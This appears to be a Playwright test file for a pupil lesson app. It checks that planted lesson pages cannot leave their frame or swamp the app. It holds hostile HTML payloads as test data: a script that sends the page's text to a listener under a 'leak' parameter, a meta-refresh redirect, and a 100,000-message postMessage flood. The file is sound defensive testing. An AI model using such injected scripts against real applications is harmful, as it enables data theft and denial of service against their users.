import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { expect, test, type Page } from '@playwright/test';
import { pauseTimeAfterReload, signInAsPupil, syncFromDashboard } from './pupil_steps';
import { expectWhatAPersonSees, THEMES, useTheme } from './what_a_person_sees';

// Lesson pages that turn on the app, planted in the feed of a real sync: one that tries to leave the
// player by navigating its own frame (once by assigning its location and once by a refresh tag, each
// to a listener of its own on another port), and one that floods the app with messages. The pupil
// goes on through the demo lesson's other parts either way.

test.use({ viewport: { width: 390, height: 844 }, serviceWorkers: 'block' });
// One pupil for both journeys, one after the other.
test.describe.configure({ mode: 'serial' });

// A demo pupil the other journeys only sign in with.
const USERNAME = 'demo-en-g4';

/** A listener on another origin than the app's: every request that reaches it is recorded. */
async function startListener(): Promise<{ server: Server; origin: string; arrived: string[] }> {
  const arrived: string[] = [];
  const server = createServer((request, response) => {
    arrived.push(`${request.method} ${request.url}`);
    response.writeHead(200, { 'Content-Type': 'text/html' });
    response.end('<p>away</p><script>parent.postMessage("away", "*")</script>');
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const { port } = server.address() as AddressInfo;
  return { server, origin: `http://127.0.0.1:${port}`, arrived };
}

interface FeedPart {
  daynr?: number;
  lessonpartnr?: number;
  lessonsubject?: string;
  timerequired?: number;
  html?: string;
}

/** Lets `plant` change the day-1 parts of every feed page the app fetches; no part waits. */
async function plantParts(page: Page, plant: (part: FeedPart) => void): Promise<void> {
  await page.route('**/wp-json/zublessons/v1/zublessons?*', async (route) => {
    const reply = await route.fetch();
    const body = (await reply.json()) as { data: FeedPart[] };
    for (const part of body.data) {
      if (part.daynr !== 1 || part.html === undefined) continue;
      part.timerequired = 0;
      plant(part);
    }
    await route.fulfill({ response: reply, json: body });
  });
}

/** Signs in, syncs and opens the first of today's lessons. */
async function openFirstLesson(page: Page): Promise<void> {
  await signInAsPupil(page, USERNAME, 'Welcome,');
  await syncFromDashboard(page, 170_000);
  await openLessons(page);
}

async function openLessons(page: Page): Promise<void> {
  await page.getByText('Lessons', { exact: true }).click();
  await expect(page.getByRole('heading', { level: 1 })).toHaveText('Day 1 Lessons');
  await page.getByRole('listitem').first().click();
}

test('a lesson page cannot navigate its frame to the network, and the lesson goes on', async ({ page }) => {
  test.setTimeout(300_000);
  const listeners = [await startListener(), await startListener()];
  try {
    const [away, awayByRefresh] = listeners.map((l) => l.origin);
    // Parts 1 and 3 of every day-1 lesson try to leave; part 2 stays the demo picture.
    await plantParts(page, (part) => {
      if (part.lessonpartnr === 1) {
        part.html = `<p>secret one</p><script>
          location = ${JSON.stringify(away)} + '/location?leak=' + encodeURIComponent(document.body.innerText);
        </script>`;
      } else if (part.lessonpartnr === 3) {
        part.html = `<p>secret three</p><meta http-equiv="refresh" content="0;url=${awayByRefresh}/refresh">`;
      }
    });
    // What the app's policy refused, as its page sees it; and any message a page from away would send.
    await page.addInitScript(() => {
      if (window !== window.top) return;
      const seen: string[] = [];
      Object.assign(window, { refused: seen });
      document.addEventListener('securitypolicyviolation', (e) =>
        seen.push(`${e.effectiveDirective} ${e.blockedURI}`),
      );
      window.addEventListener('message', (e) => {
        if (e.data === 'away') seen.push('message from away');
      });
    });
    const refused = () => page.evaluate(() => (window as unknown as { refused: string[] }).refused);

    await openFirstLesson(page);

    const indicator = page.getByTestId('part-indicator');
    await expect(indicator).toHaveText(/^Part 1 of \d+$/);
    await expect.poll(refused).toContain(`frame-src ${away}`);

    // Part 2 is the demo picture, in a frame of its own.
    await page.getByRole('button', { name: 'Next', exact: true }).click();
    await expect(indicator).toHaveText(/^Part 2 of \d+$/);
    const shown = page.frameLocator('iframe[data-front="true"]');
    await expect(shown.locator('figure img')).toBeVisible();
    await expect
      .poll(() => shown.locator('figure img').evaluate((i: HTMLImageElement) => i.naturalWidth))
      .toBeGreaterThan(0);

    // Part 3 refreshes itself away; the policy refuses that too, and part 4 is the demo question.
    await page.getByRole('button', { name: 'Next', exact: true }).click();
    await expect(indicator).toHaveText(/^Part 3 of \d+$/);
    await expect.poll(refused).toContain(`frame-src ${awayByRefresh}`);
    await page.getByRole('button', { name: 'Next', exact: true }).click();
    await expect(indicator).toHaveText(/^Part 4 of \d+$/);
    await expect(page.getByTestId('question-card')).toBeVisible();

    for (const listener of listeners) expect(listener.arrived).toEqual([]);
    // Each hostile page is refused every time a frame loads it (the next part is loaded ahead).
    expect(new Set(await refused())).toEqual(new Set([`frame-src ${away}`, `frame-src ${awayByRefresh}`]));
  } finally {
    for (const { server } of listeners) {
      // The browser may keep an idle connection open (one it opened ahead, with nothing sent on it).
      server.closeAllConnections();
      await new Promise((resolve) => server.close(resolve));
    }
  }
});

// 100,000 messages as fast as the page can post them: font sizes through its channel, and other
// values straight to the app's window.
const FLOODING_PART = `<p>flood</p><script>
  for (var i = 0; i < 100000; i++) {
    if (i % 2) FontSizeControl.postMessage(String(i));
    else parent.postMessage({ junk: i }, '*');
  }
</script>`;

test('a lesson page that floods the app is stopped, and the lesson goes on', async ({ page }) => {
  test.setTimeout(300_000);
  await plantParts(page, (part) => {
    if (part.lessonpartnr === 1) part.html = FLOODING_PART;
  });
  await signInAsPupil(page, USERNAME, 'Welcome,');
  await syncFromDashboard(page, 170_000);
  // The part's label stays as drawn while the screen is measured.
  await pauseTimeAfterReload(page, 'Welcome,');
  await openLessons(page);

  const indicator = page.getByTestId('part-indicator');
  const next = page.getByRole('button', { name: 'Next', exact: true });
  for (const theme of THEMES) {
    if (theme === 'light') {
      // The theme is switched at home; today's lessons loads the flooding page ahead again, and it is
      // stopped again.
      await page.getByRole('button', { name: 'Back', exact: true }).click();
      await page.getByRole('button', { name: 'Back', exact: true }).click();
      await useTheme(page, theme);
      await openLessons(page);
    }
    await expect(indicator).toHaveText(/^Part 1 of \d+$/);
    await expect(page.getByRole('status').filter({ hasText: 'This page cannot be shown.' })).toBeVisible();
    await expect(page.locator('iframe[data-front="true"]')).toBeHidden();
    await expectWhatAPersonSees(page, `stopped lesson page (${theme})`, () => [next], { pausedClock: true });
  }

  // The lesson goes on: part 2, loaded again after the stop's rest, shows its picture.
  await page.clock.runFor(1_000);
  await next.click();
  await expect(indicator).toHaveText(/^Part 2 of \d+$/);
  const shown = page.frameLocator('iframe[data-front="true"]');
  await expect(shown.locator('figure img')).toBeVisible();
});
